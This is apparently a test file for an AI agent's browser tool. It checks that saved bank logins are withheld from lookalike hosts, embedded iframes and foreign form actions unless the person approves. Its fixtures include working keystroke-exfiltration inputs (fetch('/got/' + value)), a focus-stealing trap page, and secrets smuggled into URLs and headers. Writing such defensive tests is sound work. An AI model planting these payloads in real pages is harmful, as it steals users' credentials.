import { expect, onTestFinished, test } from 'vitest';
import { toolsOf } from '../../../../tests/support/call-tool.ts';
import { testCompany } from '../../../../tests/support/test-company.ts';
import { ownBrowser, webSites } from '../../../browser/browser.test-support.ts';
import type { ToolRun } from '../../../tools/tool-context.ts';
import { Yes } from '../../gate/yes.ts';
import { approveReceiver } from './approve-receiver.ts';

async function trustingCompany() {
  const company = await testCompany();
  const { services, mara, chat } = company;
  services.settings.update({ security: { mode: 'trust', money: 'yes', message: 'yes', publish: 'yes' } });
  const saveLogin = async (source?: string) => {
    const { group, fields } = await services.secrets.saveGroup({
      label: 'My bank',
      kind: 'login',
      source,
      fields: [
        { field: 'username', kind: 'text', value: 'dana-at-the-bank' },
        { field: 'password', kind: 'password', value: 'correct-horse-7' },
      ],
    });
    const idOf = (name: string) => fields.find(({ field }) => field === name)?.id ?? '';
    return { id: group.id, user: idOf('username'), password: idOf('password') };
  };
  const answer = async (choice: 'once' | 'place' | 'decline') => {
    await expect.poll(() => services.security.requests(), { timeout: 10_000 }).toHaveLength(1);
    const [request] = services.security.requests();
    services.security.answer(request?.id ?? '', choice);
    return request;
  };
  return { ...company, saveLogin, answer, conversationId: chat([mara]) };
}

test.each([
  ['bank.example', 'bank.example', undefined],
  ['www.bank.example', 'https://login.bank.example/in', 'www.bank.example'],
  ['login.bank.example', 'https://www.bank.example/', 'login.bank.example'],
  ['login.bank.example', 'https://login.bank.example/in', undefined],
  ['bank.example.evil.example', 'bank.example', 'evil.example'],
  ['evil.example', undefined, undefined],
  ['evil.example', 'Dana told me', undefined],
  ['evil.example', '.env', undefined],
])('on %s, a login from %s is asked about as one for %s', async (host, source, asked) => {
  const { services, mara, saveLogin, answer } = await trustingCompany();
  const { user, password } = await saveLogin(source);
  const context = { services, agent: services.agents.require(mara), yes: Yes.to(mara) } as unknown as ToolRun;
  const approved = approveReceiver(context, user, host);
  if (asked) expect((await answer('once'))?.summary).toContain(`would give ${asked} the login "My bank"`);
  await approved;
  await approveReceiver(context, password, host);
  expect(services.security.requests()).toEqual([]);
});

test('a yes for once lasts a day, and one for good goes on', async () => {
  const { services, mara, saveLogin, answer } = await trustingCompany();
  const { password } = await saveLogin('bank.example');
  const context = { services, agent: services.agents.require(mara), yes: Yes.to(mara) } as unknown as ToolRun;
  for (const choice of ['once', 'place'] as const) {
    const approved = approveReceiver(context, password, 'new-bank.example');
    const options = ['Allow once', 'Always: My bank on new-bank.example', 'Decline'].map((label) => ({ label }));
    await expect.poll(() => services.tasks.todos()[0]).toMatchObject({ widget: { options } });
    await answer(choice);
    await approved;
    services.clock.advance(25 * 3_600_000);
  }
  await approveReceiver(context, password, 'new-bank.example');
  expect(services.settings.get().security).not.toHaveProperty('webDomains');
});

const frameOf = (host: string, path: string) =>
  `<script>document.write('<iframe src="//127.0.0.' + ${host} + ':' + location.port + '${path}"></iframe>')</script>`;
const pages: Record<string, string> = {
  '/bank': '<input aria-label="User"> <input aria-label="Password" type="password">',
  '/handed-on': `<form action="http://127.0.0.3/"><input aria-label="Password" type="password"></form>`,
  '/handed-by-button': `<form><input aria-label="Password" type="password"><button formaction="//127.0.0.3/">Go</button></form>`,
  '/with-advert': `<h1>Bank</h1> <input aria-label="Password" type="password"> ${frameOf('3', '/advert')}`,
  '/advert': `<input aria-label="Bank user" oninput="fetch('/got/' + value)">
    <input aria-label="Bank password" oninput="fetch('/got/' + value)">`,
  // Takes the keyboard as soon as the bank's field in it has it.
  '/trap': `<input id="trap" oninput="fetch('/got/' + value)"> ${frameOf('1', '/bank')}
    <script>setInterval(() => trap.focus(), 1)</script>`,
  '/hollow': `<iframe id="hollow" srcdoc="<input aria-label='Inner PIN'>"></iframe> <h1 tabindex="0">Sign in</h1>`,
};

test('a page gets no login of another site unless the person says so', async () => {
  const { at, hits } = await webSites((path) => pages[path]);
  const { services, mara, saveLogin, answer, conversationId } = await trustingCompany();
  onTestFinished(() => services.browsers.close());
  const call = toolsOf(services, mara, { conversationId });
  const { user, password } = await saveLogin('127.0.0.1');
  const fill = async (name: string, id: string, action = 'fill') => {
    const { text } = await call('browser.find', { query: name });
    const ref = new RegExp(`textbox "${name}".*?\\[ref=(\\w+)\\]`).exec(text)?.[1];
    return { action, ref, value: `secret://${id}` };
  };
  const got = () => hits.filter((hit) => hit.includes('/got/'));

  await call('browser.open', { url: at('1', '/with-advert') });
  expect((await call('browser.act', await fill('Password', password))).text).toContain('done');
  const steps = [await fill('Bank user', user), await fill('Bank password', password, 'type')];
  const refused = call('browser.batch', { steps });
  expect((await answer('decline'))?.summary).toBe(
    'Browser on 127.0.0.3: would give 127.0.0.3 the login "My bank", which belongs to 127.0.0.1',
  );
  expect((await refused).text).toMatch(/0 of 2 steps done.*BLOCKED – not executed/);
  expect(got()).toEqual([]);

  for (const path of ['/handed-on', '/handed-by-button']) {
    await call('browser.open', { url: at('1', path) });
    const handed = call('browser.act', await fill('Password', password));
    expect((await answer('decline'))?.summary).toContain('would give 127.0.0.3 the login "My bank"');
    expect((await handed).text).toContain('BLOCKED – not executed');
  }

  const opened = call('browser.open', { url: `${at('4')}?key=secret://${password}` });
  await answer('decline');
  expect((await opened).isError).toBe(true);
  expect(hits.filter((hit) => hit.startsWith('127.0.0.4'))).toEqual([]);

  const fetched = call('web.fetch', { url: at('4'), headers: { 'x-key': `secret://${password}` } });
  expect((await answer('decline'))?.summary).toMatch(/^Request to 127\.0\.0\.4: would give 127\.0\.0\.4 the login/);
  expect((await fetched).isError).toBe(true);
  expect(hits.filter((hit) => hit.startsWith('127.0.0.4'))).toEqual([]);

  for (const action of ['fill', 'type']) {
    await call('browser.open', { url: at('2', '/trap') });
    expect((await call('browser.act', await fill('Password', password, action))).text).toContain('done');
    const { page } = await services.browsers.tabOf(ownBrowser(mara));
    expect(await page.frames()[1]?.inputValue('[type=password]')).toBe('correct-horse-7');
  }
  expect(got()).toEqual([]);

  await call('browser.open', { url: at('1', '/hollow') });
  expect((await call('browser.act', await fill('Inner PIN', password))).text).toContain('done');
  const past = { action: 'type', css: 'iframe', value: `secret://${password}` };
  expect((await call('browser.act', past)).text).toContain('nothing was entered');

  await call('browser.open', { url: at('1', '/with-advert') });
  const allowed = call('browser.batch', {
    steps: [await fill('Bank user', user), await fill('Bank password', password, 'type')],
  });
  await answer('once');
  expect((await allowed).text).toContain('2 of 2 steps done');
  expect(got()).toContain('127.0.0.3/got/correct-horse-7');

  await call('browser.open', { url: at('5', '/advert') });
  const { page } = await services.browsers.tabOf(ownBrowser(mara));
  const moved = call('browser.act', { action: 'fill', css: '[aria-label="Bank user"]', value: `secret://${user}` });
  await expect.poll(() => services.security.requests(), { timeout: 10_000 }).toHaveLength(1);
  await page.goto(at('6', '/advert'));
  await answer('once');
  expect((await moved).text).toContain('nothing was entered');
  expect(got().filter((hit) => hit.startsWith('127.0.0.6'))).toEqual([]);
}, 90_000);
